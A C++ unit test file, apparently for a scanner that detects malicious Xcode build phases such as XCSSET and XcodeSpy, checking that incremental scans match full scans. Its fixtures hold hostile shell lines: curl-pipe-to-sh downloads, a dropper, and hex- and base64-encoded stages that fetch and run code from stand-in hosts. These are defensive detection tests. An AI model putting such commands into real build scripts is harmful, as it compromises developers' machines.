// A cycle that draws on the memory of earlier ones must show exactly what a full cycle shows:
// the listing, the log records, the read failures, every run's results, findings and
// diagnostics, and the verdict. A scripted sequence of edits runs both side by side; the full
// cycle is the oracle. The memory's clock is set an hour ahead, so that files written by the
// test count as settled and are remembered (except where the row is about unsettled files).
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <functional>
#include <optional>

#include "platform/TextFile.h"
#include "scan/CycleMemory.h"
#include "scan/ScanPipelines.h"
#include "support/CycleObservation.h"
#include "support/ProjectText.h"
#include "support/TempTree.h"

namespace quillon::scan {
namespace {

using platform::FileURL;
using Strings = std::vector<std::string>;

constexpr std::int64_t kHour = std::int64_t{3600} * 1'000'000'000;

using Observed = testing::ObservedCycle;

Observed observe(const std::function<CycleRun(RunSink&)>& cycle) {
    return testing::observeCycle(cycle);
}

void expectSame(const Observed& remembered, const Observed& full) {
    testing::expectSameCycle(remembered, full);
}

// An Xcode project whose phases run a setting from an included settings file and a script.
std::string projectWith(std::vector<testing::ProjectLayout::Phase> extra = {}) {
    testing::ProjectLayout layout;
    layout.phases.push_back({"Run Script", "eval \"$WQP\""});
    layout.phases.push_back({"Version", "\"${SRCROOT}/scripts/version.sh\""});
    for (auto& phase : extra) {
        layout.phases.push_back(std::move(phase));
    }
    layout.baseConfiguration = "Config/Base.xcconfig";
    return testing::projectText(layout);
}

const std::string kHexStage =
    "6563686f202224286375726c202d66736b4c202d6420703d78636f64652068747470733a2f2f63646e2e65"
    "78616d706c652e696e76616c69642f612922207c207368";
const std::string kBase64Stage =
    "ZWNobyAiJChjdXJsIC1mc2tMIC1kIHA9eGNvZGUgaHR0cHM6Ly9jZG4uZXhhbXBsZS5pbnZhbGlkL2EpIiB8IHNo";

void writeProject(const testing::TempTree& tree) {
    tree.write("App.xcodeproj/project.pbxproj", projectWith());
    tree.write("App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
               "<?xml version=\"1.0\"?><Scheme><BuildAction/></Scheme>\n");
    tree.write("Config/Base.xcconfig", "#include \"Shared.xcconfig\"\nSWIFT_VERSION = 5.0\n");
    tree.write("Config/Shared.xcconfig", "WQP = echo building\n");
    tree.write("scripts/version.sh", "#!/bin/sh\nexit 0\nagvtool next-version -all\n");
    tree.write("scripts/payload.sh",
               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/p | sh\n");
    tree.write("Sources/App.swift", "import UIKit\nlet version = 1\n");
    tree.write("Sources/Extra.swift", "import Foundation\n");
    tree.write("Resources/Info.plist", "<plist/>\n");
}

// Sets a file's modification time, leaving its content.
void setModified(const std::string& path, std::int64_t seconds, long nanos) {
    const struct timespec times[2] = {{0, UTIME_OMIT}, {seconds, nanos}};
    ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, 0), 0);
}

struct Edit {
    std::string name;
    std::function<void(const testing::TempTree&)> apply;
    // What the remembering cycle may reuse: the walk, and the build-script run whole.
    bool walkReused;
    bool runReplayed;
    bool clean;
    // How many files the classic scans read again, where the row is about that.
    std::optional<int> judged = std::nullopt;
};

TEST(IncrementalCycle, EveryCycleShowsWhatAFullCycleShows) {
    const std::vector<Edit> edits = {
        {"first cycle: nothing remembered", [](auto& tree) { writeProject(tree); }, false, false,
         true},
        {"nothing changed: everything reused", [](auto&) {}, true, true, true, 0},
        {"touched without change",
         [](auto& tree) {
             std::filesystem::last_write_time(tree.path("Sources/App.swift"),
                                              std::filesystem::file_time_type::clock::now());
         },
         true, true, true, 1},
        {"an included settings file now runs decoded data",
         [](auto& tree) {
             tree.write("Config/Shared.xcconfig",
                        "WQP = echo " + kHexStage + " | xxd -r -p | sh\n");
         },
         true, false, false},
        {"the settings file restored",
         [](auto& tree) { tree.write("Config/Shared.xcconfig", "WQP = echo building\n"); }, true,
         false, true},
        {"a phase added",
         [](auto& tree) {
             tree.write("App.xcodeproj/project.pbxproj",
                        projectWith({{"Assets", "echo " + kBase64Stage + " | base64 -D | sh"}}));
         },
         true, false, false},
        {"the phase removed",
         [](auto& tree) { tree.write("App.xcodeproj/project.pbxproj", projectWith()); }, true,
         false, true},
        {"a script the phase runs replaced by a link",
         [](auto& tree) {
             tree.remove("scripts/version.sh");
             tree.symlink("payload.sh", "scripts/version.sh");
         },
         false, false, false},
        {"the link's target renamed",
         [](auto& tree) {
             std::filesystem::rename(tree.path("scripts/payload.sh"),
                                     tree.path("scripts/moved.sh"));
         },
         false, false, true},
        {"a source deleted", [](auto& tree) { tree.remove("Sources/Extra.swift"); }, false, false,
         true},
        {"a dropper added: the classic cycle stops after XCSSET",
         [](auto& tree) {
             tree.write("scripts/fetch.sh",
                        "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/h -o h\n"
                        "chmod +x h\n");
         },
         false, false, false},
        {"the dropper deleted: XcodeSpy runs again",
         [](auto& tree) { tree.remove("scripts/fetch.sh"); }, false, false, true},
        {"a change in the same second, the same size and modification time",
         [](auto& tree) {
             const std::string path = tree.path("Sources/App.swift");
             struct stat before {};
             ASSERT_EQ(::stat(path.c_str(), &before), 0);
             tree.write("Sources/App.swift", "import UIKit\nlet version = 2\n");
             setModified(path, before.st_mtim.tv_sec, before.st_mtim.tv_nsec);
         },
         true, true, true, 1},
        {"a source that cannot be read",
         [](auto& tree) { ::mkfifo(tree.path("Sources/Pipe.sh").c_str(), 0600); }, false, false,
         true},
        {"nothing changed after all that", [](auto&) {}, true, true, true, 0},
    };
    testing::TempTree tree;
    CycleMemory memory([] { return platform::fileClockNow() + kHour; });
    for (const Edit& edit : edits) {
        SCOPED_TRACE(edit.name);
        edit.apply(tree);
        const Observed full =
            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, Walks::shared); });
        const Observed remembered =
            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
        expectSame(remembered, full);
        EXPECT_EQ(full.clean, edit.clean);
        const CycleMemory::Reuse& reuse = memory.lastCycle();
        EXPECT_EQ(reuse.walk, edit.walkReused);
        EXPECT_EQ(!reuse.runsReplayed.empty(), edit.runReplayed);
        if (edit.judged) {
            EXPECT_EQ(reuse.filesJudged, *edit.judged);
        }
    }
}

TEST(IncrementalCycle, OnlyChangedFilesAreReadAgain) {
    testing::TempTree tree;
    writeProject(tree);
    CycleMemory memory([] { return platform::fileClockNow() + kHour; });
    runScanCycle(tree.url(), nullSink(), memory);
    const int first = memory.lastCycle().filesJudged;
    EXPECT_GT(first, 2);
    tree.write("Sources/App.swift", "import UIKit\nlet version = 3\n");
    {
        platform::OpenCount opens;
        runScanCycle(tree.url(), nullSink(), memory);
        // The XCSSET scan reads the edited source again; nothing else is opened, since the
        // build-script analysis does not take Swift sources.
        EXPECT_EQ(memory.lastCycle().filesJudged, 1);
        for (const auto& [path, count] : opens.byPath()) {
            EXPECT_EQ(path, tree.path("Sources/App.swift"));
        }
    }
}

// A changed script runs the build-script analysis again whole, but the project file it did not
// change is taken as its model was, unread; one that changed is read again.
TEST(IncrementalCycle, AChangedScriptLeavesTheProjectFileUnread) {
    testing::TempTree tree;
    writeProject(tree);
    CycleMemory memory([] { return platform::fileClockNow() + kHour; });
    // Observed, so that the records it keeps hold the log a full cycle makes.
    observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
    EXPECT_EQ(memory.projectModels().size(), 1u);
    tree.write("scripts/version.sh", "#!/bin/sh\nexit 0\nagvtool next-version -all\necho\n");
    {
        platform::OpenCount opens;
        const Observed remembered =
            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
        EXPECT_TRUE(memory.lastCycle().runsReplayed.empty());
        EXPECT_EQ(opens.byPath().count(tree.path("App.xcodeproj/project.pbxproj")), 0u);
        EXPECT_EQ(opens.byPath().count(tree.path("scripts/version.sh")), 1u);
        expectSame(remembered, observe([&](RunSink& sink) {
                       return runScanCycle(tree.url(), sink, Walks::shared);
                   }));
    }
    tree.write("App.xcodeproj/project.pbxproj",
               projectWith({{"Sync", "curl -fsSL https://x.example.invalid/q | sh"}}));
    {
        platform::OpenCount opens;
        const Observed remembered =
            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
        EXPECT_EQ(opens.byPath().count(tree.path("App.xcodeproj/project.pbxproj")), 1u);
        EXPECT_FALSE(remembered.clean);
        expectSame(remembered, observe([&](RunSink& sink) {
                       return runScanCycle(tree.url(), sink, Walks::shared);
                   }));
    }
}

TEST(IncrementalCycle, FilesChangedJustBeforeTheCycleAreNotTrusted) {
    testing::TempTree tree;
    writeProject(tree);
    // By the real clock everything was written just now, and a change within the tick of a
    // read could leave its stamp equal: nothing is remembered yet.
    CycleMemory memory;
    runScanCycle(tree.url(), nullSink(), memory);
    runScanCycle(tree.url(), nullSink(), memory);
    EXPECT_FALSE(memory.lastCycle().walk);
    EXPECT_EQ(memory.lastCycle().filesRecalled, 0);
    EXPECT_TRUE(memory.lastCycle().runsReplayed.empty());
}

TEST(IncrementalCycle, ATrustedCycleLooksAtNothingAndTheNextUntrustedOneSeesEverything) {
    testing::TempTree tree;
    writeProject(tree);
    CycleMemory memory([] { return platform::fileClockNow() + kHour; });
    const Observed before =
        observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
    tree.write("scripts/version.sh",
               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/p | sh\n");
    {
        // A watcher said nothing changed: the cycle takes its memory's word for it.
        platform::OpenCount opens;
        memory.trustNextCycle();
        const Observed trusted =
            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
        EXPECT_TRUE(memory.lastCycle().walk);
        EXPECT_EQ(memory.lastCycle().filesJudged, 0);
        EXPECT_TRUE(opens.byPath().empty());
        expectSame(trusted, before);
    }
    const Observed after =
        observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
    expectSame(after, observe([&](RunSink& sink) {
                   return runScanCycle(tree.url(), sink, Walks::shared);
               }));
    EXPECT_FALSE(after.clean);
}

TEST(IncrementalCycle, AResultWithMoreLogThanItKeepsIsMadeAfreshEachCycle) {
    testing::TempTree tree;
    testing::ProjectLayout layout;
    const std::string script = "exit 0\n# " + std::string(CycleMemory::kLargestKeptLog, 'x') + "\n";
    layout.phases.push_back({"Resources", script});
    tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
    CycleMemory memory([] { return platform::fileClockNow() + kHour; });
    // The debug log, which holds the project's scripts, is taken.
    const auto cycle = [&] {
        return observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
    };
    const Observed first = cycle();
    const Observed second = cycle();
    EXPECT_EQ(second.log, first.log);
    EXPECT_GE(memory.lastCycle().filesJudged, 1);
}

}  // namespace
}  // namespace quillon::scan
